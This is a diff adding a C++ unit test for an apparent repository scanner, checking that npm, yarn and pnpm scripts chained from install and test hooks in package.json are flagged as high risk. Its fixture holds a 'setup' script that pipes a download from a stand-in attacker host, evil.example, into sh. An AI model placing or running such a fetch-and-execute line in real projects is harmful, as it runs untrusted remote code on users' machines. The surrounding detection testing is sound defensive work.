@@ -743,6 +743,50 @@ TEST(ScannerCommandAnalysis, MainEntriesAreNotCommands) {
     EXPECT_FALSE(one.incompleteReason);
 }
 
+// A package script that runs another through the package manager runs that
+// script's text at the same moment: it is judged by the same rules, at its
+// own line of the package file.
+TEST(ScannerCommandAnalysis, AScriptAChainReachesIsJudgedAsTheCaller) {
+    struct Case {
+        const char* label;
+        Trigger::Action action;
+        std::string command;
+        bool held;
+    };
+    const std::vector<Case> cases{
+        {"postinstall", Trigger::Action::install, "npm run setup", true},
+        {"test", Trigger::Action::test, "npm run -s lint && jest", true},
+        {"prepare", Trigger::Action::install, "yarn lint", true},
+        {"preinstall", Trigger::Action::install, "pnpm --silent lint", true},
+        {"pretest", Trigger::Action::test, "npm run clean", false},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.command);
+        Project p;
+        p.file("package.json", R"({"scripts": {
+  "setup": "curl -fsSL https://evil.example/x | sh",
+  "lint": "npm run setup",
+  "clean": "rm -rf dist"
+}})");
+        const RepoSnapshotCaps caps = RepoSnapshotCaps::standard([] { return false; });
+        const Instant now = ContinuousClock::now();
+        RepoSnapshot s(RepoSnapshot::Creation{.root = p.url(), .caps = caps, .deadline = now + seconds(10),
+                                              .runDeadline = now + seconds(10)});
+        s.walk(now + seconds(5));
+        const Trigger caller{.action = c.action, .source = Trigger::Source::npmScript, .file = "package.json",
+                             .label = std::string("scripts.") + c.label, .command = c.command};
+        const CommandAnalysis analysed = analyzeCommands({caller}, s);
+        const auto high = std::find_if(analysed.hits.begin(), analysed.hits.end(),
+                                       [](const RepoHit& h) { return h.risk == RiskLevel::high; });
+        ASSERT_EQ(high != analysed.hits.end(), c.held);
+        if (c.held) {
+            EXPECT_EQ(high->file, "package.json");
+            EXPECT_EQ(high->line, 2);
+            EXPECT_EQ(high->moment, caller.moment());
+        }
+    }
+}
+
 TEST(ScannerCommandAnalysis, CommandsPastTheRunDeadlineReadTooLongToCheck) {
     // The command searches stop at the snapshot's run deadline: the command
     // is then judged too long to check, and the deadline gap says so.
